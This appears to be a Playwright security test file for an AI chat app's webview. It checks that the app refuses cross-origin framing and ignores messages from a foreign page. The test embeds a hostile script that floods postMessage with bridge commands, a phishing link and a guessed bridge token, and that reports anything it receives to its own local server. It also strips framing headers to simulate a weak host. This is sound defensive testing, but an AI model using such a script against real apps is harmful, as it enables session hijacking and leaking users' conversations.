import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { FrameLocator, Locator, Page } from '@playwright/test';
import { test as base, expect } from './fixtures';

// A site on another origin (a server of its own on a free port) that tries to put the app in a
// frame, and a page of its own that the app's page frames are made to load, which posts every message
// the app's pages send and reports all it receives.

const BRIDGE_LOG = 'mobile平台收到html消息: ';
const ANSWER = '你好！我是澜铎智能助手，很高兴为你服务。';
const FOREIGN_TEXT = '外站代发的问题';

// Every kind of message the app's pages post, with data the app would act on.
const RECORD = JSON.stringify({ recordCode: 'REC-FOREIGN', type: 'SYSTEM', content: FOREIGN_TEXT });
const PAGE_MESSAGES = [
  ...['workflow', 'reanswer', 'voice', 'voiced', 'copy', 'share', 'like', 'liked', 'stomp', 'stomped'],
  ...['report', 'note', 'edit', 'summary', 'backlog'],
].map((type) => ({ type, data: RECORD }));
const messagesOf = (hostile: string) => [
  ...PAGE_MESSAGES,
  { type: 'question', data: FOREIGN_TEXT },
  { type: 'agent', data: JSON.stringify({ robotCode: 'ROBOT-FOREIGN', robotType: 'CHAT' }) },
  { type: 'link', data: `外站[]${hostile}/phish` },
  { type: 'pullDown' },
  {
    type: 'saveSvgBase64Image',
    data: 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  },
  { webViewTitle: '外站标题' },
  { appBridgeToken: 'guessed' },
];

/** The foreign page put into the app's frames: it posts every message and reports what reaches it. */
function foreignPage(hostile: string): string {
  return `<!doctype html><meta charset="utf-8"><title>外站</title><body>外站页面<script>
const name = new URL(location.href).searchParams.get('frame');
const report = (entry) => fetch('${hostile}/report', {
  method: 'POST', mode: 'no-cors', keepalive: true, body: JSON.stringify({ frame: name, ...entry }),
});
const listen = (port, via) => { port.onmessage = (event) => report({ via, data: String(JSON.stringify(event.data)) }); };
addEventListener('message', (event) => {
  report({ via: 'window', data: String(JSON.stringify(event.data)), ports: event.ports.length });
  for (const port of event.ports) listen(port, 'offered port');
});
report({ alive: true });
const messages = ${JSON.stringify(messagesOf(hostile))};
let rounds = 0;
function attack() {
  for (const message of messages) {
    parent.postMessage(message, '*');
    const own = new MessageChannel();
    listen(own.port1, 'own port');
    parent.postMessage('appBridge:channel', '*', [own.port2]);
    own.port1.postMessage(message);
  }
  if (++rounds < 20) setTimeout(attack, 50);
}
attack();
</script>`;
}

/** The foreign site's top page: the app (at `path` of the origin `app`) in a frame. */
function topPage(app: string, path: string): string {
  return `<!doctype html><meta charset="utf-8"><meta name="viewport" content="width=device-width"><title>外站首页</title>
<iframe id="app" src="${app}${path}" style="width:390px;height:780px;border:0"
  allow="local-network-access; local-network; loopback-network"
  onload="window.appFrameLoaded = true"></iframe>`;
}

interface Report {
  readonly frame: string;
  readonly alive?: boolean;
  readonly via?: string;
  readonly data?: string;
}

/** The foreign site of one test, and what its pages reported. */
interface Site {
  /** The app's origin, which the site frames. */
  readonly app: string;
  /** The site's own origin. */
  readonly url: string;
  readonly reports: Report[];
}

const test = base.extend<{ site: Site }>({
  site: async ({ sim }, use) => {
    const reports: Report[] = [];
    let url = '';
    const server = createServer((req, res) => {
      const requested = new URL(req.url ?? '/', url);
      if (req.method === 'POST' && requested.pathname === '/report') {
        let body = '';
        req.on('data', (chunk) => {
          body += chunk;
        });
        req.on('end', () => {
          reports.push(JSON.parse(body) as Report);
          res.end();
        });
        return;
      }
      const html =
        requested.pathname === '/top.html'
          ? topPage(sim.url, requested.searchParams.get('app') ?? '/')
          : requested.pathname === '/foreign.html'
            ? foreignPage(url)
            : undefined;
      res.writeHead(html ? 200 : 404, { 'Content-Type': 'text/html; charset=utf-8' });
      res.end(html ?? 'not found');
    });
    await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
    url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
    await use({ app: sim.url, url, reports });
    server.closeAllConnections();
    await new Promise((resolve) => server.close(resolve));
  },
});

/** Whether `frame` shows a page of the app's origin. */
const ofApp = (site: Site) => (frame: { url(): string }) => frame.url().startsWith(`${site.app}/`);

const button = (scope: FrameLocator | Locator, name: string) =>
  scope.getByRole('button', { name, exact: true });

/**
 * Lets the foreign site frame the app, as a host without the framing headers would: the app's
 * responses say that the foreign origin may frame it.
 */
async function allowFramingByForeignSite(page: Page, site: Site) {
  // Responses the test gives itself have no server address, so the browser counts the app as a
  // public page that must be allowed to reach the simulator on this machine.
  await page.context().grantPermissions(['local-network-access']);
  await page.route(`${site.app}/**`, async (route) => {
    if (route.request().resourceType() !== 'document') return route.fallback();
    const response = await route.fetch();
    const headers = { ...response.headers() };
    delete headers['x-frame-options'];
    headers['content-security-policy'] = `frame-ancestors 'self' ${site.url}`;
    await route.fulfill({ response, headers });
  });
}

/** The app's console lines, from every frame. */
function watchConsole(page: Page): string[] {
  const lines: string[] = [];
  page.on('console', (message) => lines.push(message.text()));
  return lines;
}

/** The foreign site with the app at `path` in its frame `#app`. */
async function openForeignSite(page: Page, site: Site, path: string) {
  await page.addInitScript((app) => {
    try {
      if (location.origin === app) localStorage.setItem('CapacitorStorage.IS_AGREE_PROTOCOL', 'true');
    } catch {
      // A page without an origin has no storage.
    }
  }, site.app);
  await page.goto(`${site.url}/top.html?app=${encodeURIComponent(path)}`);
  return page.frameLocator('#app');
}

async function ask(page: Page, question: string) {
  await page.getByPlaceholder('有什么问题尽管问我').fill(question);
  await page.getByTestId('chat-send').click();
}

/**
 * Makes each of the app's page frames load the foreign page, as whoever can reach them could, and
 * gives the foreign page a second to post its messages wherever it got to run.
 */
async function takeFrames(page: Page, site: Site, name: string) {
  const frames = page.mainFrame().childFrames();
  expect(frames.length).toBeGreaterThan(0);
  for (const frame of frames) {
    // The view takes its frame away once the foreign page comes in: the navigation may not end.
    await frame
      .goto(`${site.url}/foreign.html?frame=${name}`, { waitUntil: 'commit' })
      .catch(() => undefined);
  }
  await page.waitForTimeout(1200);
}

declare global {
  interface Window {
    appFrameLoaded?: boolean;
  }
}

test.describe('a foreign site that frames the app', () => {
  test('is refused the frame: the app says it may be framed by its own origin only', async ({
    page,
    site,
  }) => {
    for (const path of ['/', '/assets/chat_view.html', '/assets/markmap_view.html']) {
      const response = await fetch(`${site.app}${path}`);
      expect(response.headers.get('content-security-policy')).toBe("frame-ancestors 'self'");
      expect(response.headers.get('x-frame-options')).toBe('SAMEORIGIN');
    }
    const app = await openForeignSite(page, site, '/');
    await expect.poll(() => page.evaluate(() => window.appFrameLoaded === true)).toBe(true);
    await page.waitForTimeout(500);
    expect(page.frames().filter(ofApp(site))).toEqual([]);
    await expect(app.getByRole('button', { name: '手机号码登录' })).toHaveCount(0);
  });

  test('does not start the app even where the host ignores the framing headers', async ({ page, site }) => {
    await allowFramingByForeignSite(page, site);
    const lines = watchConsole(page);
    const app = await openForeignSite(page, site, '/');
    await expect.poll(() => page.evaluate(() => window.appFrameLoaded === true)).toBe(true);
    await expect.poll(() => page.frames().filter(ofApp(site)).length).toBe(1);
    await page.waitForTimeout(800);
    await expect(app.locator('#root')).toBeEmpty();
    await expect(app.getByRole('button', { name: '手机号码登录' })).toHaveCount(0);
    expect(lines).toContain('the app does not start inside a frame of another origin');
    await page.screenshot({ path: 'test-results/webview-hostile-framed.png' });
  });
});

test.describe("a foreign page loaded into the app's page frames", () => {
  test('takes over no chat: nothing the foreign page posts is taken, and none of the conversation reaches it', async ({
    page,
    site,
    sent,
    signIn,
  }) => {
    const lines = watchConsole(page);
    await signIn();
    await expect(page.getByTestId('chat-welcome')).toBeVisible();
    const messages = page.frameLocator('iframe[title="对话消息"]');
    await ask(page, '你好');
    const answer = messages.locator('.row.answer');
    await expect(answer.locator('.md')).toHaveText(ANSWER);
    // The app's own page is heard as anywhere.
    await button(answer, '点赞').click();
    await expect(button(answer, '取消点赞')).toBeVisible();
    expect(lines).toContain(`${BRIDGE_LOG}like`);

    const heardBefore = lines.length;
    await takeFrames(page, site, 'chat');
    await expect(page.getByRole('alert')).toHaveText('页面加载失败');
    await ask(page, '第二个问题');
    await expect.poll(async () => (await sent('/space/ai/newChat')).length).toBe(2);
    await page.waitForTimeout(800);

    expect(site.reports.filter((entry) => !entry.alive)).toEqual([]);
    expect(lines.slice(heardBefore).filter((line) => line.startsWith(BRIDGE_LOG))).toEqual([]);
    const questions = (await sent('/space/ai/newChat')).map((turn) => turn.content);
    expect(questions).toEqual(['你好', '第二个问题']);
    expect(await sent('/space/airecord/aiRecordLike')).toHaveLength(1);
    expect(await sent('/space/teamlog/addLogRecord')).toEqual([]);
    expect(page.url()).toMatch(/#\/index$/);
    await page.screenshot({ path: 'test-results/webview-hostile-chat.png' });
  });

  test('takes over no mind-map sheet: it saves no picture for the foreign page', async ({ page, site }) => {
    const lines = watchConsole(page);
    const downloads: string[] = [];
    page.on('download', (download) => downloads.push(download.suggestedFilename()));
    await page.goto('/e2e/harness/markmap.html');
    await expect(page.getByTestId('harness-home')).toBeVisible();
    await page.evaluate(() => window.webViewHarness.openMarkmap('# 计划\n## 第一步'));
    const sheet = page.getByTestId('bottom-sheet');
    await expect(sheet.frameLocator('iframe[title="脑图"]').locator('#markmap')).toContainText('计划');

    await takeFrames(page, site, 'markmap');
    await expect(sheet.getByRole('alert')).toHaveText('页面加载失败');
    await page.waitForTimeout(500);

    expect(site.reports.filter((entry) => !entry.alive)).toEqual([]);
    expect(lines.filter((line) => line.startsWith(BRIDGE_LOG))).toEqual([]);
    expect(downloads).toEqual([]);
    await expect(page.getByText('图片已成功保存到相册')).toHaveCount(0);
    await page.screenshot({ path: 'test-results/webview-hostile-markmap.png' });
  });
});
